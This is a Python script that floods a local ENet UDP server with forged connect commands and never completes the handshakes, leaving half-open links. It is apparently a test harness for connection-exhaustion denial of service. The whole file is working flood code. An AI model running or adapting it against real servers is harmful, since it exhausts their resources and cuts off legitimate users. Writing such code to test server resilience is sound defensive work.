#!/usr/bin/env python3
"""Forged ENet connect commands at a server, none ever completed: each
datagram is one connect command (a new connect ID each, from one socket),
and the server's answers are read and dropped unacknowledged, so each
connect leaves a half-open link at the server.

    connect_flood.py --target PORT [--rate 100] [--seconds 30]

Prints "FLOODING" once the first connect is sent and "SENT n ANSWERS m" when
the time is up.
"""
import argparse
import select
import socket
import struct
import sys
import time

CONNECT, ACKNOWLEDGE, SENT_TIME, NO_PEER = 2, 0x80, 0x8000, 0x0FFF


def connect_datagram(connect_id, sent_time):
    # enet/protocol.h: the header (peer 0xFFF, sent time), then the connect
    # command: its header (command, channel 0xFF, sequence 1) and fields.
    header = struct.pack(">HH", NO_PEER | SENT_TIME, sent_time & 0xFFFF)
    command = struct.pack(">BBH", CONNECT | ACKNOWLEDGE, 0xFF, 1)
    fields = struct.pack(">HBBIIIIIIIIII", 0, 0xFF, 0xFF, 1392, 32768, 4, 0, 0, 5000, 2, 2, connect_id, 0)
    return header + command + fields


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--target", type=int, required=True)
    parser.add_argument("--rate", type=float, default=100.0)
    parser.add_argument("--seconds", type=float, default=30.0)
    args = parser.parse_args()
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.bind(("127.0.0.1", 0))
    start = time.monotonic()
    end = start + args.seconds
    interval = 1.0 / args.rate
    sent = answers = 0
    due = start
    while True:
        now = time.monotonic()
        if now >= end:
            break
        if now >= due:
            sock.sendto(connect_datagram(0x10000 + sent, int(now * 1000)), ("127.0.0.1", args.target))
            if sent == 0:
                print("FLOODING", flush=True)
            sent += 1
            due += interval
            continue
        readable, _, _ = select.select([sock], [], [], min(due, end) - now)
        if readable:
            sock.recv(65536)
            answers += 1
    print("SENT %d ANSWERS %d" % (sent, answers), flush=True)
    return 0


if __name__ == "__main__":
    sys.exit(main())
